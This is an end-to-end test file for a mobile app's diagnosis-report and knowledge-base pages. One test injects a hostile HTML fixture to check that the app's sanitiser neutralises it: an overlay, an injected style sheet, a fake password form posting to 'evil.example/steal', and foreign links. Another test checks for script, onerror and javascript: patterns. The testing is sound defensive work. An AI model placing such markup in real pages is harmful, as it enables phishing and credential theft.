import type { BrowserContext, Locator, Page } from 'playwright-core'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { accessibilityViolations, closeBrowser, openPhone, openRoute, pageFrame, pullDown, daysOfThisMonth, seedStorage, signInByApi, startService, toast, todayOnShow, type Service } from './harness'

const WORKBENCH = 'pages/workbench/workbench/workbench'
const EVALUATION = 'pages/workbench/evaluation/evaluation'
const DEVICE = 'pages/workbench/evaluation-device/evaluation-device'
const KNOWLEDGE = 'pages/workbench/knowledge/knowledge'
const MORE = 'pages/workbench/knowledge-more/knowledge-more'
const SEARCH = 'pages/workbench/knowledge-search/knowledge-search'
const RESULT = 'pages/workbench/knowledge-search-result/knowledge-search-result'
const DETAIL = 'pages/workbench/knowledge-detail/knowledge-detail'
const RESULT_DETAIL = 'pages/workbench/result-detail/result-detail'
/**
 * Common start of the report endpoints; the tests use it to match requests and to aim a fault at
 * the count alone.
 */
const D = '/kelvra/device/api/v1/diagnostic/report'

let svc: Service
beforeAll(async () => { svc = await startService() })
afterAll(async () => { await closeBrowser(); await svc.close() })

/**
 * Holds the promise rather than the tokens, so a second caller for the same number joins a sign-in
 * that is still under way instead of starting another.
 */
const signedIn = new Map<string, Promise<{ access_token: string; refresh_token: string }>>()

async function workbench(phone: string): Promise<{ context: BrowserContext; page: Page }> {
  if (!signedIn.has(phone)) signedIn.set(phone, signInByApi(svc, phone))
  const tokens = await signedIn.get(phone)!
  const { context, page } = await openPhone('android')
  // Storage is filled before the first navigation, so the app starts with the session. The tokens
  // may come from an earlier test; the context around them is new.
  await seedStorage(context, { token: tokens.access_token, refresh_token: tokens.refresh_token, refresh_time: Date.now() })
  await page.goto(svc.url + '/')
  await page.locator('.kv-tabbar').waitFor()
  // The third item, index 2, is the workbench.
  await page.locator('.kv-tabbar__item').nth(2).tap()
  await pageFrame(page, WORKBENCH).waitFor()
  return { context, page }
}

async function fault(body: Record<string, unknown>): Promise<void> {
  await fetch(`${svc.url}/dev/fault`, { method: 'POST', headers: { 'Content-Type': 'application/json' }, body: JSON.stringify(body) })
}

/** The accessibility faults of the page on top, once its opening animation has ended. */
async function a11y(page: Page): Promise<string[]> {
  await page.waitForTimeout(450)
  return accessibilityViolations(page)
}

/**
 * The lists of the evaluation page share one frame, so a card is always looked up through the name
 * of its list; a bare card selector would mix them.
 */
const cards = (frame: Locator, list: string) => frame.locator(`[data-list="${list}"] [data-card]`)

describe('diagnosis reports', () => {
  it('an enterprise switches kinds and segments, narrows by period, pages a list to its end, opens a PDF and a device\'s records', async () => {
    const { context, page } = await workbench('13800000002')
    await pageFrame(page, WORKBENCH).locator('[data-tile="workbench.evaluation"]').tap()
    const frame = pageFrame(page, EVALUATION)
    await frame.waitFor()
    const tabs = frame.locator('[data-kind-tab]')
    // The totals depend on the service's data, so only their form is checked: a label followed by
    // digits in brackets.
    await expect.poll(() => tabs.allInnerTexts()).toEqual([expect.stringMatching(/^专家报告\(\d+\)$/), expect.stringMatching(/^智能诊断报告\(\d+\)$/)])
    await expect.poll(() => cards(frame, 'health').count()).toBeGreaterThan(0)
    // An enterprise sees its own reports, so the line naming the enterprise is left out. The
    // provider's test below expects the opposite.
    expect(await frame.locator('[data-list="health"]').innerText()).not.toContain('企业名称:')
    expect(await a11y(page)).toEqual([])

    // Period: quarterly shows only quarterly texts.
    const asked = page.waitForRequest((r) => r.url().includes(`${D}/expert/health/list`) && r.url().includes('reportCycle=1'))
    await frame.locator('[data-cycle]').tap()
    await frame.getByRole('option', { name: '季度' }).tap()
    // Proves that the choice reaches the service as a parameter and is not just a filter over the
    // rows already loaded.
    await asked
    // Polled because rows of the former period can stay on screen until the new answer is drawn.
    await expect.poll(async () => (await frame.locator('[data-list="health"] [data-time]').allInnerTexts()).every((t) => t.endsWith('季度'))).toBe(true)

    // A report's document.
    const pdf = page.waitForResponse((res) => res.url().includes('/files/report/'))
    await cards(frame, 'health').first().locator('[data-preview]').tap()
    // The document is judged by its response, so the check does not depend on how a PDF is
    // displayed.
    const res = await pdf
    expect(res.headers()['content-type']).toContain('application/pdf')

    // The smart list pages to its end when it is visible.
    await tabs.nth(1).tap()
    await expect.poll(() => cards(frame, 'smart').count()).toBeGreaterThan(0)
    // The test does not scroll, so the list has to go on by itself until it reports its end.
    await expect.poll(() => frame.locator('[data-list="smart"] [data-status]').getAttribute('data-status')).toBe('noMore')

    // Device groups: the count and its record page.
    await tabs.nth(0).tap()
    await frame.locator('[data-segment]').nth(1).tap()
    const group = cards(frame, 'device').first()
    await group.waitFor()
    // Kept as the full text, because the record page must show the very same words.
    const count = await group.locator('[data-count]').innerText()
    await group.locator('[data-details]').tap()
    const records = pageFrame(page, DEVICE)
    await records.waitFor()
    await expect.poll(() => records.locator('[data-count]').innerText()).toBe(count)
    // Everything but digits is stripped before the comparison: a text such as "共12份" becomes "12"
    // and asks for 12 report rows. The rows are counted without waiting, so they must be there
    // once the count is shown.
    expect(await records.locator('[data-report]').count()).toBe(Number(count.replace(/\D/g, '')))
    expect(await a11y(page)).toEqual([])

    // Its time filter: a half-screen sheet with two day buttons, and the calendar on this month.
    await records.locator('[data-filter]').tap()
    const sheet = page.locator('.filter-sheet').filter({ hasText: '时间范围' })
    await sheet.waitFor()
    // Polled because the sheet slides in, and rounded because a measured height may have a
    // fraction.
    await expect.poll(async () => Math.round((await sheet.boundingBox())!.height)).toBe(422)
    expect(await sheet.locator('.filter-sheet__end').allInnerTexts()).toEqual(['开始时间', '结束时间'])
    expect(await sheet.locator('.filter-sheet__triangle').count()).toBe(2)
    await sheet.locator('[data-range-first]').tap()
    const calendar = page.locator('.van-calendar')
    await calendar.waitFor()
    // The calendar may still be scrolling when it first becomes visible, so the position is polled
    // too.
    await expect.poll(() => todayOnShow(calendar)).toBe(true)
    await context.close()
  })

  it('a provider sees the enterprise on health reports; a failed count still offers both tabs and a retry', async () => {
    await fault({ path: `${D}/count`, code: 500, msg: '服务繁忙', times: 1 })
    const { context, page } = await workbench('13800000001')
    await pageFrame(page, WORKBENCH).locator('[data-tile="workbench.evaluation"]').tap()
    const frame = pageFrame(page, EVALUATION)
    await expect.poll(() => frame.locator('[data-kind-tab]').allInnerTexts()).toEqual(['专家报告', '智能诊断报告'])
    await expect.poll(() => frame.locator('[data-list="health"]').innerText()).toContain('企业名称:')
    await frame.locator('[data-count-retry]').tap()
    await expect.poll(() => frame.locator('[data-kind-tab]').first().innerText()).toMatch(/^专家报告\(\d+\)$/)
    // Days: the first of this month to today, sent as days and shown on the two buttons; the clear mark drops them.
    await frame.locator('[data-range-start]').tap()
    const calendar = page.locator('.van-calendar')
    await calendar.waitFor()
    const days = await daysOfThisMonth(calendar)
    await days.first().tap()
    await days.last().tap()
    const today = new Date()
    const pad = (n: number) => String(n).padStart(2, '0')
    const month = `${today.getFullYear()}-${pad(today.getMonth() + 1)}`
    const narrowed = page.waitForRequest((r) => r.url().includes(`${D}/expert/health/list`) && r.url().includes(`startTime=${month}-01`))
    await calendar.locator('.van-calendar__confirm').tap()
    await narrowed
    await expect.poll(() => frame.locator('[data-range-end]').innerText()).toBe(`${month}-${pad(today.getDate())}`)
    await frame.locator('[data-range-clear]').first().tap()
    await expect.poll(() => frame.locator('[data-range-start]').innerText()).toBe('开始时间')

    // A pull-down on the visible list reloads it.
    const again = page.waitForRequest((r) => r.url().includes(`${D}/expert/health/list`))
    await pullDown(page, EVALUATION)
    await again
    await context.close()
  })
})

/** The pictures of `frame` that have not loaded (their address), once each has settled. */
async function brokenPictures(frame: Locator): Promise<string[]> {
  // `complete` turns true for a failed picture as well, so this waits for the outcome only. The
  // next line tells the two apart: a failed picture has a naturalWidth of 0. Returning addresses
  // lets a failing test name the missing picture.
  await expect.poll(() => frame.locator('img').evaluateAll((imgs) => imgs.every((i) => (i as HTMLImageElement).complete))).toBe(true)
  return frame.locator('img').evaluateAll((imgs) => imgs.filter((i) => !((i as HTMLImageElement).naturalWidth > 0)).map((i) => i.getAttribute('src') ?? ''))
}

describe('knowledge base', () => {
  it('the home shows all its pictures: header, both tile icons, "更多", the empty box, the search history\'s trash can', async () => {
    const { context, page } = await workbench('13800000002')
    // No fault case at all: that box shows its empty picture.
    await page.route('**/fault/cases/list', (route) => route.fulfill({ json: { code: 200, msg: '', data: { records: [], total: 0 } } }))
    await pageFrame(page, WORKBENCH).locator('[data-tile="workbench.knowledge"]').tap()
    const home = pageFrame(page, KNOWLEDGE)
    // Waiting for the seven tiles comes first, because the addresses below are read in one go
    // without waiting.
    await expect.poll(() => home.locator('[data-box="knowledge"] [data-tile]').count()).toBe(7)
    const sources = await home.locator('img').evaluateAll((imgs) => imgs.map((i) => i.getAttribute('src')))
    // Compared as sets because the tiles repeat one icon. The case icon is missing on purpose:
    // with no cases, that box has no tiles and shows the empty picture instead.
    expect(new Set(sources)).toEqual(new Set([
      '/static/images/workbench/header-bg.png', '/static/images/workbench/no-content.png',
      '/static/images/workbench/knowledge-icon.png', '/static/images/workbench/more-knowledge.png',
    ]))
    expect(await brokenPictures(home)).toEqual([])
    // With the stub removed, a pull-down asks again and the real cases arrive, so the empty box
    // and the filled one are both seen on the same page.
    await page.unroute('**/fault/cases/list')
    await pullDown(page, KNOWLEDGE)
    await expect.poll(() => home.locator('[data-box="case"] [data-tile]').count()).toBe(7)
    expect(await home.locator('[data-box="case"] img').first().getAttribute('src')).toBe('/static/images/workbench/case-icon.png')
    expect(await brokenPictures(home)).toEqual([])

    const search = await openRoute(page, SEARCH)
    // brokenPictures gives an empty list for a page without pictures, so the trash can has to be
    // there before the check means anything.
    await search.locator('[data-clear-history] img').waitFor()
    expect(await brokenPictures(search)).toEqual([])
    await context.close()
  })

  it('a document cannot dress up as the app: no style sheet, overlay, form or foreign link; the seeded ones keep their pictures and formatting', async () => {
    const { context, page } = await workbench('13800000002')
    const before = await page.evaluate(() => getComputedStyle(document.body).backgroundColor)

    // The seeded documents: headings, paragraphs, document links and the picture of the second one.
    const first = await openRoute(page, DETAIL, 'id=1')
    const content = first.locator('[data-content]')
    await content.locator('h3').waitFor()
    expect(await content.locator('p').count()).toBe(2)
    expect(await content.locator('a').evaluateAll((links) => links.map((a) => a.getAttribute('href')))).toEqual([
      '/files/demo/manual.pdf', '/files/demo/checklist.pdf', 'https://www.kelvra.example/guide.html', '/files/demo/scan.PDF',
    ])
    await page.goBack()
    await pageFrame(page, DETAIL).waitFor({ state: 'detached' })
    const second = (await openRoute(page, DETAIL, 'id=2')).locator('[data-content]')
    const picture = second.locator('img[src="/files/demo/knowledge-2.png"][alt="示意图"]')
    await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true)
    await page.goBack()
    await pageFrame(page, DETAIL).waitFor({ state: 'detached' })

    // A style sheet after some text (a leading one would be parsed into the head and dropped).
    const HOSTILE = '<h3 style="color: #cc0000; position: fixed; inset: 0; z-index: 99999; width: 100vw; height: 100vh; background-color: rgb(255, 240, 0); font-size: 900px">注意</h3>'
      + '<p style="font-weight: 700; text-align: center; transform: scale(40)">正文内容</p>'
      + '<style>html, body, .kv-navbar { background: red !important }</style>'
      + '<div class="van-overlay" style="margin-top: -2000px">遮罩</div>'
      + '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><textarea></textarea><select><option>一</option></select><button>登录</button></form>'
      + '<a href="https://evil.example/page.html" target="_blank">外部页面</a>'
      + '<img src="/files/demo/knowledge-3.png" usemap="#m" width="120" height="60" style="position: absolute; top: 0; left: 0; width: 5000px">'
      + '<map name="m"><area shape="rect" coords="0,0,120,60" href="https://evil.example/area.html"></map>'
    await page.route('**/tool/knowledge/3', (route) => route.fulfill({ json: { code: 200, msg: '', data: { id: 3, title: '伪装文档', updateTime: null, videoUrl: '', content: HOSTILE } } }))
    const frame = await openRoute(page, DETAIL, 'id=3')
    const box = frame.locator('[data-content]')
    await box.getByText('正文内容').waitFor()
    // Each way out is checked on its own, so one run shows every one that is open.
    expect.soft(await page.evaluate(() => getComputedStyle(document.body).backgroundColor), 'app background').toBe(before)
    expect.soft(await page.locator('.kv-navbar').last().evaluate((el) => getComputedStyle(el).backgroundColor), 'navigation bar').not.toBe('rgb(255, 0, 0)')
    expect.soft(await box.locator('h3').evaluate((el) => getComputedStyle(el).position), 'overlay').toBe('static')
    expect.soft(await box.locator('form, input, textarea, select, button').count(), 'form fields').toBe(0)
    // A removed control's words go with it: no stray "登录" or option left as a line of the article.
    expect.soft(await box.innerText(), 'words of removed controls').not.toMatch(/登录|一/)
    expect(await box.locator('style, [class], [id]').count()).toBe(0)
    // Text dressing stays; position, layers, transforms and screen-sized text do not.
    const heading = await box.locator('h3').evaluate((el) => {
      const s = getComputedStyle(el)
      return { color: s.color, background: s.backgroundColor, position: s.position, zIndex: s.zIndex, fontSize: s.fontSize, height: el.getBoundingClientRect().height }
    })
    expect(heading).toMatchObject({ color: 'rgb(204, 0, 0)', background: 'rgb(255, 240, 0)', position: 'static', zIndex: 'auto' })
    expect(parseFloat(heading.fontSize)).toBeLessThan(40)
    expect(await box.locator('p').evaluate((el) => [getComputedStyle(el).fontWeight, getComputedStyle(el).textAlign, getComputedStyle(el).transform])).toEqual(['700', 'center', 'none'])
    // Nothing is drawn outside the article's box, which clips what overflows.
    expect(await box.evaluate((el) => [getComputedStyle(el).overflow, getComputedStyle(el).contain])).toEqual(['hidden', 'paint'])
    const inside = await box.evaluate((el) => {
      const outer = el.getBoundingClientRect()
      return Array.from(el.querySelectorAll('*')).every((child) => {
        const r = child.getBoundingClientRect()
        return child.tagName === 'AREA' || child.tagName === 'MAP' || (r.left >= outer.left - 1 && r.right <= outer.right + 1 && r.top >= outer.top - 1)
      })
    })
    expect(inside).toBe(true)
    // A link or an image-map area goes through the link handler: a web page is refused, nothing opens.
    const url = page.url()
    await box.getByText('外部页面').tap()
    await toast(page, '暂不支持该文件类型').waitFor()
    await box.locator('area').evaluate((area: HTMLAreaElement) => area.click())
    await page.waitForTimeout(300)
    expect(page.url()).toBe(url)
    expect(context.pages()).toHaveLength(1)
    await context.close()
  })

  it('opens a document (its HTML sanitised, the video playing muted), a fault case, searches twice and opens a result', async () => {
    const { context, page } = await workbench('13800000002')
    await pageFrame(page, WORKBENCH).locator('[data-tile="workbench.knowledge"]').tap()
    const home = pageFrame(page, KNOWLEDGE)
    await home.waitFor()
    await expect.poll(() => home.locator('[data-box="case"] [data-tile]').count()).toBe(7)
    expect(await home.locator('[data-box="knowledge"] [data-more]').count()).toBe(1)
    expect(await a11y(page)).toEqual([])

    // A fault case opens its file.
    const file = page.waitForResponse((res) => res.url().includes('/files/demo/case-'))
    await home.locator('[data-box="case"] [data-tile]').first().tap()
    // Awaited after the tap; the tile has to lead to a request for the case's file, and that file
    // has to be a PDF.
    expect((await file).headers()['content-type']).toContain('application/pdf')

    // The document with hostile markup: the text shows, nothing of it runs.
    await home.locator('[data-box="knowledge"] [data-tile]').nth(1).tap()
    const detail = pageFrame(page, DETAIL)
    await expect.poll(() => detail.locator('[data-content]').innerText()).toContain('安全提示')
    // Reads the markup as it stands in the page, after any cleaning, and the pattern ignores case
    // so that other spellings count too.
    const html = await detail.locator('[data-content]').innerHTML()
    expect(html).not.toMatch(/<script|onerror|javascript:/i)
    await detail.getByText('查看详情').tap()
    await detail.getByRole('link', { name: '在线指南' }).tap()
    await toast(page, '暂不支持该文件类型').waitFor()
    // Adds to the markup check: even after the taps inside the document, the global must not have
    // been set.
    expect(await page.evaluate(() => (window as unknown as { __kelvraXss?: number }).__kelvraXss)).toBeUndefined()
    await page.goBack()

    // The first document has the video: it plays muted.
    await home.locator('[data-box="knowledge"] [data-tile]').first().tap()
    const video = pageFrame(page, DETAIL).locator('[data-video]')
    await video.waitFor()
    // The test mutes and starts the video itself, as browsers let muted playback begin without a
    // user's gesture. Returning the promise of play() makes the call wait for it, and a refused
    // start fails the test.
    await video.evaluate((v: HTMLVideoElement) => { v.muted = true; return v.play() })
    await expect.poll(() => video.evaluate((v: HTMLVideoElement) => !v.paused && v.muted && v.readyState >= 2)).toBe(true)
    await page.goBack()

    // The documents' list, searched twice with the same word.
    await home.locator('[data-box="knowledge"] [data-more]').tap()
    const more = pageFrame(page, MORE)
    // Twenty rows are expected from opening the list, without any scrolling.
    await expect.poll(() => more.locator('[data-row]').count()).toBe(20)
    // The same word goes in twice so that the history below can show whether a repeat is kept.
    // Each round ends back on the list, with the word in its keyword bar.
    for (let i = 0; i < 2; i++) {
      await more.locator('.kv-navbar__btn').tap()
      const search = pageFrame(page, SEARCH)
      await search.waitFor()
      await search.locator('.kv-navbar__search-input').fill('电机')
      await search.locator('.kv-navbar__search-input').press('Enter')
      await expect.poll(() => more.locator('[data-keyword-bar]').innerText()).toContain('电机')
    }
    // The bar can show the word before the rows are replaced, so the rows are polled until each
    // one contains it.
    await expect.poll(async () => (await more.locator('[data-row]').allInnerTexts()).every((t) => t.includes('电机'))).toBe(true)
    await more.locator('.kv-navbar__btn').tap()
    const search = pageFrame(page, SEARCH)
    // Each confirmed search is kept, the repeat too.
    await expect.poll(() => search.locator('[data-history]').allInnerTexts()).toEqual(['电机', '电机'])
    expect(await a11y(page)).toEqual([])

    // A history entry: its results and a result's page, titled by the document.
    await search.locator('[data-history]').first().tap()
    // A history entry leads to a result page of its own, not back to the list that the typed
    // searches returned to.
    const result = pageFrame(page, RESULT)
    await expect.poll(() => result.locator('[data-row]').count()).toBeGreaterThan(0)
    // Read before the tap, so that the title on the opened page is compared with what the list
    // promised.
    const title = await result.locator('[data-row] .result__title').first().innerText()
    await result.locator('[data-row]').first().tap()
    const resultDetail = pageFrame(page, RESULT_DETAIL)
    await expect.poll(() => resultDetail.locator('[data-title]').innerText()).toBe(title)
    // The bars of the pages below are still in the document; the last one belongs to the opened
    // result and must carry the document's title too.
    await expect.poll(() => page.locator('.kv-navbar__title').last().innerText()).toBe(title)
    await context.close()
  })
})
